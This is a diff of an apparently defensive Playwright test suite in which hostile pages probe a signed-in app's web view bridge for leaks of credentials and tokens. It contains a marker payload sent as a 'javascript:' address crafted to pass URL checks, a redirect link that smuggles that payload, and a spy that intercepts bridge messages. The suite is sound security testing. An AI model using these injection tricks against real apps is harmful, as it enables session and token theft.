@@ -11,56 +11,18 @@ import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
 import os from 'node:os';
 import path from 'node:path';
 import type { Frame, Page } from 'playwright-core';
-import { PAGE_HANDLERS } from '../service/h5/pageScript';
 import { HANDLER_TABLE } from '../src/web/handlers/handlerNames';
+import { BRIDGE_SPY, callFrom as call, spyReady, spyReceived, type Outcome } from './support/bridgeSpy';
 import { localStoreOf, startJourney, type Journey } from './support/session';
 import { frameAt, pageFrame, signInWithPassword, tapCall, tapIn } from './support/signIn';
 import { openAtLogin, submitLoginForm, waitForTabShell } from './support/signInSupport';
 
-/** Keeps everything the app sends to the page, and offers `window.call(name, data)` with a time limit. */
-const SPY = `<script>
-  window.hostile = { received: [] };
-  window.WVJBCallbacks = [function (bridge) {
-    var nativeCall = bridge.nativeCall;
-    bridge.nativeCall = function (text) {
-      try { window.hostile.received.push(decodeURIComponent(text)); } catch (e) { window.hostile.received.push(String(text)); }
-      return nativeCall.apply(this, arguments);
-    };
-    ${JSON.stringify(PAGE_HANDLERS)}.forEach(function (name) {
-      bridge.registerHandler(name, function () { return null; });
-    });
-    window.call = function (name, data, ms) {
-      var none = new Promise(function (resolve) { setTimeout(function () { resolve({ kind: 'none' }); }, ms || 1500); });
-      var answered = bridge.callHandler(name, data).then(
-        function (value) { return { kind: 'response', value: value === undefined ? null : value }; },
-        function () { return { kind: 'error' }; });
-      return Promise.race([answered, none]);
-    };
-    window.hostile.ready = true;
-  }];
-</script>`;
-
 const page = (title: string, body = '') =>
-  `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title>${SPY}</head><body>${title}${body}</body></html>`;
+  `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title>${BRIDGE_SPY}</head><body>${title}${body}</body></html>`;
 
 /** Runs as the app, if it ever runs there: marks the app's window and store. */
 const PAYLOAD = "(function(){try{parent.__pwned=(parent.__pwned||0)+1}catch(e){}try{localStorage.setItem('pwned','1')}catch(e){}})()";
 const SCRIPT_ADDRESS = `javascript:${PAYLOAD}//http`;
-
-interface Outcome {
-  kind: 'response' | 'error' | 'none';
-  value?: unknown;
-}
-
-const call = (frame: Frame, name: string, data?: unknown, ms?: number) =>
-  frame.evaluate(([n, d, t]) => (window as unknown as { call(n: string, d: unknown, t?: number): Promise<Outcome> }).call(n, d, t), [name, data, ms] as const);
-
-const hostileReady = async (frame: Frame) => {
-  await frame.waitForFunction(() => (window as unknown as { hostile?: { ready?: boolean } }).hostile?.ready === true);
-  return frame;
-};
-
-const received = (frame: Frame) => frame.evaluate(() => (window as unknown as { hostile: { received: string[] } }).hostile.received);
 
 /** Watches every frame of the app: a document of the app's own origin in one of them is recorded. */
 async function watchFramesForAppOrigin(app: Page) {
@@ -155,7 +117,7 @@ describe('hostile pages against a signed-in app', () => {
     tokens.add(String(storeBefore.KeyUniToken));
     const launchedBefore = await journey.page.evaluate(() => [...((window as unknown as { __heyuLaunchedUrls?: string[] }).__heyuLaunchedUrls ?? [])]);
     await openFromHome({ url: `${evil}/extra/hostile.html`, isThirdWeb: true });
-    const hostile = await hostileReady(await frameAt(journey.page, `${evil}/extra/hostile.html`));
+    const hostile = await spyReady(await frameAt(journey.page, `${evil}/extra/hostile.html`));
 
     const samples: unknown[] = [
       null, 'x', 12, true, [], {},
@@ -180,7 +142,7 @@ describe('hostile pages against a signed-in app', () => {
       if (scope === 'service pages only') expect(outcome).toEqual({ name: outcome.name, kind: 'error' });
       if (scope === 'credentials') expect(outcome).toEqual({ name: outcome.name, kind: 'response', value: null });
     }
-    expectNoCredentials([JSON.stringify(outcomes), ...(await received(hostile)), hostile.url()]);
+    expectNoCredentials([JSON.stringify(outcomes), ...(await spyReceived(hostile)), hostile.url()]);
     await expectNoAppScript();
 
     // nothing opened, launched, switched or stored for it
@@ -200,7 +162,7 @@ describe('hostile pages against a signed-in app', () => {
 
   it('a service page gone rogue cannot load a script address, by either path of "openNew" or by "open-common-webview"', async () => {
     await openFromHome({ url: `${h5}/extra/rogue.html` });
-    const rogue = await hostileReady(await frameAt(journey.page, `${h5}/extra/rogue.html`));
+    const rogue = await spyReady(await frameAt(journey.page, `${h5}/extra/rogue.html`));
     const framesBefore = journey.page.frames().length;
     for (const [name, data] of [
       ['openNew', { url: SCRIPT_ADDRESS }],
@@ -216,9 +178,9 @@ describe('hostile pages against a signed-in app', () => {
   });
 
   it('a service page that opens an outside address hands it no credentials, in the app or in a browser tab', async () => {
-    const rogue = await hostileReady(await frameAt(journey.page, `${h5}/extra/rogue.html`));
+    const rogue = await spyReady(await frameAt(journey.page, `${h5}/extra/rogue.html`));
     await call(rogue, 'openNew', { url: `${evil}/extra/catcher.html?via=openNew`, needAuthCode: true });
-    const catcher = await hostileReady(await frameAt(journey.page, '/extra/catcher.html?via=openNew'));
+    const catcher = await spyReady(await frameAt(journey.page, '/extra/catcher.html?via=openNew'));
     expect(catcher.url()).toBe(`${evil}/extra/catcher.html?via=openNew`);
     await catcher.evaluate(() => void (window as unknown as { call(n: string): Promise<unknown> }).call('closeWebView'));
     await journey.page.waitForFunction(() => ![...document.querySelectorAll('iframe')].some((f) => f.src.includes('catcher.html')));
@@ -230,7 +192,7 @@ describe('hostile pages against a signed-in app', () => {
   });
 
   it('credentials asked for by a page that then navigates to an outside site never reach that site', async () => {
-    const rogue = await hostileReady(await frameAt(journey.page, `${h5}/extra/rogue.html`));
+    const rogue = await spyReady(await frameAt(journey.page, `${h5}/extra/rogue.html`));
     // the server is slow, so the answer arrives after the page has gone
     await journey.context.route('**/system.auth/authcode*', async (route) => {
       await new Promise((resolve) => setTimeout(resolve, 400));
@@ -242,9 +204,9 @@ describe('hostile pages against a signed-in app', () => {
       void bridge.callHandler('get-token');
       location.href = to;
     }, `${evil}/extra/catcher.html?via=ready`);
-    const catcher = await hostileReady(await frameAt(journey.page, '/extra/catcher.html?via=ready'));
+    const catcher = await spyReady(await frameAt(journey.page, '/extra/catcher.html?via=ready'));
     await catcher.waitForTimeout(1500);
-    expectNoCredentials([...(await received(catcher)), catcher.url()]);
+    expectNoCredentials([...(await spyReceived(catcher)), catcher.url()]);
     await journey.context.unroute('**/system.auth/authcode*');
     await catcher.evaluate(() => void (window as unknown as { call(n: string): Promise<unknown> }).call('closeWebView'));
     await backToHome();
@@ -281,7 +243,7 @@ describe('a hostile link on the iPhone-playing build', () => {
       (document.getElementById('custom-data') as HTMLInputElement).value = JSON.stringify({ url });
     }, `http://h5.heyu.localhost:${port}/extra/rogue.html`);
     await tapIn(home, '#call-custom');
-    const rogue = await hostileReady(await frameAt(journey.page, '/extra/rogue.html'));
+    const rogue = await spyReady(await frameAt(journey.page, '/extra/rogue.html'));
     const checkout = `http://wechat-pay.heyu.localhost:${port}/cgi-bin/mmpayweb-bin/checkmweb`;
     const link = `http://evil.localhost:${port}/extra/catcher.html?x=${checkout}&redirect_url=${encodeURIComponent(`javascript:${PAYLOAD}//`)}`;
     await rogue.evaluate((to) => void (location.href = to), link);
